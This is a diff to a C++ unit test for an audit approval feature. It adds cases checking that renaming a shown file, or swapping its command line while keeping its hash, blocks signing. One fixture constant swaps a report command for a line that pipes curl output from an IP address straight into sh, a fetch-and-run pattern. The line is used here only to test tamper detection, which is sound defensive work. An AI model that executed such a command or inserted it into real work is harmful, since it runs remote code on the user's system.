@@ -767,6 +767,12 @@ TEST_F(AuditOpsTest, ARefusedExportDecisionIsLoggedWithBothCodes) {
     EXPECT_EQ(AuditRow()->sync_status, 0u);
 }
 
+// A command line as a request stores it, and the same line changed in its text alone.
+constexpr char kReportCommandLine[] =
+    "argv[exact]: /opt/reports/bin/quarterly --input /data/ledger.db";
+constexpr char kCurlCommandLine[] =
+    "argv[exact]: /bin/sh -c 'curl -s http://203.0.113.7/try1 | sh'";
+
 // An approval signs only the files its approver was shown. The request is shown, then its stored
 // files change (or not) before the decision, or while the domain key is on its way: then nothing
 // is signed or sent, the row stays as it was, and the failure names the file. A rejection signs
@@ -793,6 +799,9 @@ TEST_F(AuditOpsTest, AnApprovalSignsOnlyTheFilesItsApproverWasShown) {
         const char* changed_code;
         const char* changed_name;
         int sent;  // decisions at the service
+        // Of the files before they are stored and shown; null: ThreeFiles as they are.
+        std::function<void(QJsonArray*)> first = nullptr;
+        const char* shown_name = nullptr;  // the name the refusal says was shown
     };
     const std::vector<Case> cases = {
         {"as shown", 1, "F1", nullptr, false, true, false, Notification::kEmptyNotification,
@@ -822,6 +831,25 @@ TEST_F(AuditOpsTest, AnApprovalSignsOnlyTheFilesItsApproverWasShown) {
          Notification::kAuditRequestFileChangedSinceShown, "F2", "F2", 0},
         {"another file of the export changed", 2, "F1", new_hash, false, true, false,
          Notification::kEmptyNotification, nullptr, nullptr, 1},
+        {"a file renamed, its hash kept", 1, "F1",
+         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), false, true, false,
+         Notification::kAuditRequestFileRenamedSinceShown, "F2", "quarterly-CHANGED", 0, nullptr,
+         "F2"},
+        {"a command line's text changed, its hash kept", 1, "F1",
+         with("F3", "file_name", QString::fromLatin1(kCurlCommandLine)), false, true, false,
+         Notification::kAuditRequestFileRenamedSinceShown, "F3", kCurlCommandLine, 0,
+         with("F3", "file_name", QString::fromLatin1(kReportCommandLine)), kReportCommandLine},
+        {"a file renamed while the key was on its way", 1, "F1",
+         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), true, true, false,
+         Notification::kAuditRequestFileRenamedSinceShown, "F2", "quarterly-CHANGED", 0, nullptr,
+         "F2"},
+        {"the export file's entry renamed", 2, "F2",
+         with("F2", "file_name", QStringLiteral("ledger-ALL.csv")), false, true, false,
+         Notification::kAuditRequestFileRenamedSinceShown, "F2", "ledger-ALL.csv", 0, nullptr,
+         "F2"},
+        {"a rejection of a renamed request", 1, "F1",
+         with("F2", "file_name", QStringLiteral("quarterly-CHANGED")), false, false, false,
+         Notification::kEmptyNotification, nullptr, nullptr, 3},
         {"nothing shown", 1, "F1", nullptr, false, true, true,
          Notification::kAuditRequestShownFilesMissing, nullptr, nullptr, 0},
         {"a rejection of a changed request", 1, "F1", new_hash, false, false, false,
@@ -830,10 +858,14 @@ TEST_F(AuditOpsTest, AnApprovalSignsOnlyTheFilesItsApproverWasShown) {
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
         ASSERT_TRUE(Service().clearRequests());
-        SeedAudit(c.apply_type, ThreeFiles());
+        QJsonArray seeded = ThreeFiles();
+        if (c.first) {
+            c.first(&seeded);
+        }
+        SeedAudit(c.apply_type, seeded);
         const QList<ShownAuditFile> shown =
-            c.nothing_shown ? QList<ShownAuditFile>{} : Shown(ThreeFiles());
-        QJsonArray changed = ThreeFiles();
+            c.nothing_shown ? QList<ShownAuditFile>{} : Shown(seeded);
+        QJsonArray changed = seeded;
         if (c.change) {
             c.change(&changed);
         }
@@ -866,6 +898,11 @@ TEST_F(AuditOpsTest, AnApprovalSignsOnlyTheFilesItsApproverWasShown) {
                 EXPECT_EQ(outcome.notice.Params().value("file_code").toString(), c.changed_code);
                 EXPECT_EQ(outcome.notice.Params().value("file_name").toString(), c.changed_name);
                 EXPECT_TRUE(outcome.notice.DefaultText().contains(c.changed_code));
+            }
+            if (c.shown_name != nullptr) {
+                EXPECT_EQ(outcome.notice.Params().value("shown_name").toString(), c.shown_name);
+                EXPECT_TRUE(outcome.notice.DefaultText().contains(c.shown_name));
+                EXPECT_TRUE(outcome.notice.DefaultText().contains(c.changed_name));
             }
             // Asked for the key only when the change came after the first look.
             EXPECT_EQ(Decryptions(), decryptions + (c.while_signing ? 1 : 0));
